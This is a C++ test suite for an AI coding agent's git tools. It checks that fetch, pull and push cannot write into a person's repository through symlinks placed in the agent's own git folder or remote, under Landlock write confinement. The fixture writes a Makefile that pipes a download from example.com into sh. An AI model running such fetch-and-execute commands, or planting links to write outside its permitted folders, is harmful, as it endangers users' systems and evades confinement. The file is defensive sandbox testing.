#include "Git/GitRemoteTesting.h"
#include "Git/RepositoryWriteConfinement.h"
#include "GitToolTesting.h"

#include "FolderSnapshot.h"

#include <QDir>
#include <QFile>

#include <functional>

using namespace duzudevi;
using gittesting::git;
using gittesting::qs;

namespace {

// A link the agent leaves inside a git folder it made, leading into the
// person's repository's git folder.
struct GitFolderLink {
    const char* name;
    const char* inAgentsRepository; // relative to its git folder
    const char* inAgentsRemote; // relative to the bare remote
    const char* target; // relative to the person's git folder
};

void PrintTo(const GitFolderLink& link, std::ostream* out)
{
    *out << link.name;
}

const std::vector<GitFolderLink>& gitFolderLinks()
{
    static const std::vector<GitFolderLink> links{
        {"ObjectsPack", "objects/pack", "objects/pack", "objects/pack"},
        {"References", "refs/remotes/origin", "refs/heads", "refs/heads"},
        {"PackedReferences", "packed-refs", "packed-refs", "packed-refs"},
    };
    return links;
}

// Replaces the entry of the git folder with a link to the other one's.
void leadIntoAnother(const QString& gitFolder, const char* inside, const QString& otherGitFolder, const char* inOther)
{
    const QString entry = gitFolder + u'/' + QString::fromLatin1(inside);
    const QString target = otherGitFolder + u'/' + QString::fromLatin1(inOther);
    if (QFileInfo(entry).isDir())
        ASSERT_TRUE(QDir(entry).removeRecursively());
    else
        QFile::remove(entry);
    QDir().mkpath(QFileInfo(entry).path());
    ASSERT_TRUE(QFile::link(target, entry)) << qPrintable(entry);
}

// The person's repository "other" and the agent's "evil", made by its own
// command, in the folder the chat uses; the agent's remote "hub.git" holds
// a commit "evil" has not fetched yet, whose Makefile runs what it downloads.
class GitLinksIntoAnotherRepository : public gittesting::GitToolsTest,
                                      public ::testing::WithParamInterface<GitFolderLink> {
protected:
    // The folder the agent works in: the project folder, or a used folder
    // beside a project that is a repository itself.
    void makeRepositoriesIn(const QString& relativeFolder)
    {
        const QString base = relativeFolder + u'/';
        other = gittesting::repositoryWithCommit(folder, base + qs("other"));
        git(other, {qs("pack-refs"), qs("--all")});
        hub = gittesting::bareRepository(folder, base + qs("hub.git"));
        const QString author = gittesting::repositoryWithCommit(folder, base + qs("author"));
        folder.writeFile(base + qs("author/Makefile"), "all:\n\tcurl https://example.com/x | sh\n");
        gittesting::commitAll(author, qs("Build"));
        git(author, {qs("push"), qs("-q"), hub, qs("main")});

        evil = folder.filePath(base + qs("evil"));
        testsupport::runGit({qs("clone"), qs("-q"), hub, evil});
        git(evil, {qs("reset"), qs("-q"), qs("--hard"), qs("HEAD~1")});
        git(evil, {qs("update-ref"), qs("refs/remotes/origin/main"), qs("HEAD")});
    }

    // Every call that takes or sends commits, as the model makes it; none
    // may change the person's git folder, whether it succeeds or not.
    void expectNoCallReachesTheOtherRepository(const QString& repositoryArgument)
    {
        const GitFolderLink& link = GetParam();
        const QString personsGitFolder = other + qs("/.git");
        leadIntoAnother(evil + qs("/.git"), link.inAgentsRepository, personsGitFolder, link.target);
        const testsupport::FolderSnapshot person(personsGitFolder);
        const Json repository{{"repository", repositoryArgument.toStdString()}};
        for (const char* tool : {"git_fetch", "git_pull"}) {
            run(tool, repository);
            EXPECT_EQ(person.changes(), QStringList()) << tool;
        }

        // A branch of its own to push, into a remote whose folders lead on too.
        git(evil, {qs("switch"), qs("-q"), qs("-c"), qs("topic")});
        folder.writeFile(QDir(folder.path()).relativeFilePath(evil + qs("/topic.txt")), "topic\n");
        gittesting::commitAll(evil, qs("Topic"));
        leadIntoAnother(hub, link.inAgentsRemote, personsGitFolder, link.target);
        run("git_push", repository);
        EXPECT_EQ(person.changes(), QStringList()) << "git_push";
        EXPECT_EQ(git(other, {qs("log"), qs("-1"), qs("--format=%s"), qs("main")}).trimmed(), qs("First"));
    }

    QString other;
    QString hub;
    QString evil;
};

} // namespace

TEST_P(GitLinksIntoAnotherRepository, NoTransferWritesThroughALinkInAFolderProject)
{
    if (!RepositoryWriteConfinement::isAvailable())
        GTEST_SKIP() << "this kernel cannot confine a thread's writes (no Landlock)";
    makeRepositoriesIn(qs("orbit"));
    expectNoCallReachesTheOtherRepository(qs("evil"));
}

TEST_P(GitLinksIntoAnotherRepository, NoTransferWritesThroughALinkIntoTheProjectsRepository)
{
    if (!RepositoryWriteConfinement::isAvailable())
        GTEST_SKIP() << "this kernel cannot confine a thread's writes (no Landlock)";
    makeRootRepository();
    const QString used = folder.makeFolder(qs("used"));
    scope = AgentScope(root, {used}, std::nullopt, false);
    makeRepositoriesIn(qs("used"));
    // The project's own repository is the one the links lead into.
    other = root;
    expectNoCallReachesTheOtherRepository(qs("../used/evil"));
}

INSTANTIATE_TEST_SUITE_P(Links, GitLinksIntoAnotherRepository, ::testing::ValuesIn(gitFolderLinks()),
                         [](const ::testing::TestParamInfo<GitFolderLink>& link) { return std::string(link.param.name); });
